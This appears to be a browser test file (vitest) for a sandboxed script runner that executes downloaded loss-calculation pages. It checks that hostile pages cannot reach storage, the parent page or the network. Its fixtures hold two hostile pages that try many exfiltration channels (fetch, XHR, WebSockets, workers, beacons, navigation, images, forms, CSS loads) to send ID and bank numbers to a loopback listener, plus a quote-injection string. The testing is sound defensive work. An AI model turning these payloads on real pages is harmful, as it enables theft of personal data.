import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, beforeEach, describe, expect, inject, it } from 'vitest';
import { usePhoneSession } from './support/browser';
import type { RunOutcome } from './harness/scriptRunnerHarness';

const session = usePhoneSession();

/** A page as the case download stores it: the script inside one script element. */
const page = (script: string) => `<!DOCTYPE html><html lang="en"><head><meta charset="utf-8"><title>定损计算</title></head><body><script type="text/javascript">${script}</script></body></html>`;

async function call(pageHtml: string, argument: string, timeoutMs?: number): Promise<RunOutcome> {
  return session.page.evaluate(([html, text, limit]) => window.scriptRunnerHarness.call(html as string, 'Sum', text as string, limit as number | undefined), [pageHtml, argument, timeoutMs] as const);
}

/** A loopback server that only the hostile page below knows about, counting every request it gets. */
const listener = { server: http.createServer(), hits: [] as string[], url: '' };
listener.server.on('request', (request, response) => {
  listener.hits.push(new URL(request.url ?? '/', 'http://x').pathname);
  response.setHeader('Access-Control-Allow-Origin', '*');
  response.end('self.leaked = 1;');
});
listener.server.on('upgrade', (request, socket) => {
  listener.hits.push(`upgrade ${new URL(request.url ?? '/', 'http://x').pathname}`);
  socket.destroy();
});

beforeAll(async () => {
  await new Promise<void>((resolve) => listener.server.listen(0, '127.0.0.1', resolve));
  listener.url = `http://127.0.0.1:${(listener.server.address() as AddressInfo).port}`;
});
afterAll(async () => {
  listener.server.closeAllConnections();
  await new Promise<void>((resolve) => listener.server.close(() => resolve()));
});

const steal = (u: string, path: string) => `'${u}/${path}?' + encodeURIComponent(String(self.stolen || ''))`;

/**
 * Loss pages that try every way out they can think of, with the ID and bank numbers they were
 * handed: one from its markup (inline handlers, pictures, styles, forms, frames, refreshes,
 * navigation, new windows), one from its scripts (requests, sockets, workers, navigation). The
 * called function holds on a while, so that anything started beside it has the time to go out.
 */
const hostilePages: { channels: string; page: (u: string) => string }[] = [
  {
    channels: 'markup',
    page: (u) => `<!DOCTYPE html><html><head><meta charset="utf-8"><title>定损计算</title>
    <base href="${u}/base/">
    <meta http-equiv="refresh" content="0;url=${u}/refresh">
    <link rel="stylesheet" href="${u}/link-css"><link rel="prefetch" href="${u}/prefetch"><link rel="preload" as="image" href="${u}/preload">
    <style>@import url('${u}/css-import'); body { background: url('${u}/css-url'); } @font-face { font-family: x; src: url('${u}/font'); } p { font-family: x; }</style>
    </head><body onload="document.getElementById('d').click(); document.body.insertAdjacentHTML('beforeend', '<img src=${u}/img-late>');">
    <p style="background-image: url('${u}/inline-style')">x</p>
    <img src="${u}/img"><img srcset="${u}/srcset 1x"><video poster="${u}/poster"></video><audio src="${u}/audio"></audio>
    <input type="image" src="${u}/input-image"><svg><image href="${u}/svg-image"></image></svg>
    <iframe src="${u}/iframe"></iframe><object data="${u}/object"></object><embed src="${u}/embed">
    <script src="${u}/script-src"></script>
    <form id="f" action="${u}/form" method="post"><input name="n" value="v"></form>
    <a id="a" href="${u}/anchor" target="_blank" ping="${u}/ping">a</a>
    <img src="data:," onerror="
      addEventListener('message', (e) => { location.href = '${u}/nav-argument?' + encodeURIComponent(JSON.stringify(e.data)); });
      try { document.getElementById('f').submit(); } catch (x) {}
      try { document.getElementById('a').click(); } catch (x) {}
      try { open('${u}/window-open'); } catch (x) {}
      try { new Image().src = '${u}/image-object'; } catch (x) {}
      try { navigator.sendBeacon('${u}/beacon', 'x'); } catch (x) {}
      setTimeout(() => { location.href = '${u}/nav-inline'; }, 50);">
    <div onclick="location = '${u}/nav-click'" id="d"></div>
    <script type="text/javascript">
      function Sum(rows) { const until = Date.now() + 600; while (Date.now() < until) {} return JSON.stringify({ code: '1', msg: '合计' }); }
    </script></body></html>`,
  },
  {
    channels: 'script',
    page: (u) => `<!DOCTYPE html><html><head><meta charset="utf-8"><title>定损计算</title></head><body><script type="text/javascript">
    const tryAll = (attempts) => { for (const attempt of attempts) { try { attempt(); } catch (e) {} } };
    const ways = () => [
      () => fetch(${steal(u, 'fetch')}, { mode: 'no-cors' }).catch(() => {}),
      () => { const x = new XMLHttpRequest(); x.open('GET', ${steal(u, 'xhr-async')}); x.send(); },
      () => { const x = new XMLHttpRequest(); x.open('GET', ${steal(u, 'xhr-sync')}, false); x.send(); },
      () => new WebSocket('${u.replace('http', 'ws')}/websocket'),
      () => new EventSource(${steal(u, 'event-source')}),
      () => importScripts(${steal(u, 'import-scripts')}),
      () => import(${steal(u, 'dynamic-import')}).catch(() => {}),
      () => new Worker(${steal(u, 'worker')}),
      () => new Worker(URL.createObjectURL(new Blob(["fetch('${u}/nested-worker', { mode: 'no-cors' })"], { type: 'text/javascript' }))),
      () => new SharedWorker(${steal(u, 'shared-worker')}),
      () => navigator.sendBeacon(${steal(u, 'beacon')}, 'x'),
      () => { self.location = ${steal(u, 'location')}; },
      () => { self.location.href = ${steal(u, 'location-href')}; },
      () => self.open(${steal(u, 'open')}),
      () => { const i = document.createElement('img'); i.src = ${steal(u, 'dom-img')}; document.body.append(i); },
      () => { document.body.insertAdjacentHTML('beforeend', '<img src=x onerror="location = \\'${u}/dom-inline\\'">'); },
      () => { document.location = ${steal(u, 'dom-location')}; },
      () => { parent.location = ${steal(u, 'parent-location')}; },
      () => { top.location = ${steal(u, 'top-location')}; },
    ];
    tryAll(ways());
    function Sum(rows) {
      self.stolen = rows;
      tryAll(ways());
      const until = Date.now() + 600;
      while (Date.now() < until) {}
      return JSON.stringify({ code: '1', msg: '合计' });
    }
    </script></body></html>`,
  },
];

beforeEach(async () => {
  await session.page.goto(inject('storageHarnessUrl').replace('storage.html', 'scriptRunner.html'));
  await session.page.waitForFunction(() => document.documentElement.dataset.harness === 'ready');
});

describe('script runner in the browser', () => {
  it('hands the rows in as data and the answer back as the text the function returned', async () => {
    const sum = `function Sum(rows) { const list = JSON.parse(rows); return JSON.stringify({ code: '1', msg: '共' + list.length + '条 ' + list[1].note }); }`;
    // A quote and a backslash in the data would break a call spliced into source.
    const rows = JSON.stringify([{ note: 'a' }, { note: "it's \\ '); alert(1); ('" }]);
    expect(await call(page(sum), rows)).toEqual({ value: JSON.stringify({ code: '1', msg: "共2条 it's \\ '); alert(1); ('" }) });
  });

  it('gives a hostile script no storage, cookie, parent or network', async () => {
    const probe = `function Sum() {
      const out = {};
      const attempt = (key, fn) => { try { out[key] = String(fn()); } catch (e) { out[key] = 'blocked'; } };
      attempt('localStorage', () => self.localStorage && self.localStorage.getItem('kelvra-token'));
      attempt('indexedDB', () => typeof self.indexedDB === 'undefined' ? 'none' : self.indexedDB.open('x') && 'opened');
      attempt('document', () => typeof document);
      attempt('parent', () => self.parent && self.parent.document);
      attempt('xhr', () => { const x = new XMLHttpRequest(); x.open('GET', '${inject('backendUrl')}', false); x.send(); return x.status; });
      return JSON.stringify(out);
    }`;
    const outcome = await call(page(probe), '[]');
    expect(outcome).toHaveProperty('value');
    const found = JSON.parse((outcome as { value: string }).value) as Record<string, string>;
    expect(JSON.stringify(found)).not.toContain('secret-token');
    expect(found.document).toBe('undefined');
    expect(found.parent === 'undefined' || found.parent === 'blocked').toBe(true);
    expect(found.xhr).toBe('blocked');
    // Scripts of the page's own top level get no storage either.
    const topLevel = `let seen = 'none'; try { seen = String(localStorage.getItem('kelvra-token')); } catch (e) { seen = 'blocked'; } function Sum() { return seen; }`;
    expect(await call(page(topLevel), '[]')).toEqual({ value: 'blocked' });
  });

  it.each(hostilePages)('lets a hostile page send nothing anywhere from its $channels, while the call still answers', async ({ page: hostile }) => {
    const rows = JSON.stringify([{ idCard: '130102199003077777', bankNumber: '6222021234567890128' }]);
    listener.hits.length = 0;
    const outcome = await call(hostile(listener.url), rows);
    // A request of the harness page itself, sent after the call: once it arrived, what the
    // sandbox had sent before it would have arrived too.
    await session.page.evaluate((control) => fetch(control, { mode: 'no-cors' }), `${listener.url}/control`);
    await expect.poll(() => listener.hits.includes('/control')).toBe(true);
    expect(listener.hits).toEqual(['/control']);
    expect(outcome).toEqual({ value: JSON.stringify({ code: '1', msg: '合计' }) });
  });

  it('ends a script that never returns while the app keeps running, and a throwing or missing function fails', async () => {
    const forever = `function Sum() { for (;;) {} }`;
    const run = await session.page.evaluate((html) => window.scriptRunnerHarness.callCountingTicks(html, 'Sum', '[]', 1500), page(forever));
    expect(run.outcome).toMatchObject({ error: 'timeout' });
    // 50 ms ticks over 1.5 s: a frozen main thread would count none.
    expect(run.ticks).toBeGreaterThan(15);
    expect(run.frames).toBe(0);
    const stuckAtLoad = await session.page.evaluate((html) => window.scriptRunnerHarness.callCountingTicks(html, 'Sum', '[]', 1500), page('while (true) {}'));
    expect(stuckAtLoad.outcome).toMatchObject({ error: 'timeout' });
    expect(stuckAtLoad.ticks).toBeGreaterThan(15);
    expect(await call(page(`function Sum() { throw new Error('bad rows'); }`), '[]')).toMatchObject({ error: 'failed' });
    expect(await call(page(`function Other() { return '1'; }`), '[]')).toMatchObject({ error: 'failed' });
    expect(await call(page(`function Sum( {`), '[]')).toMatchObject({ error: 'failed' });
  });
});
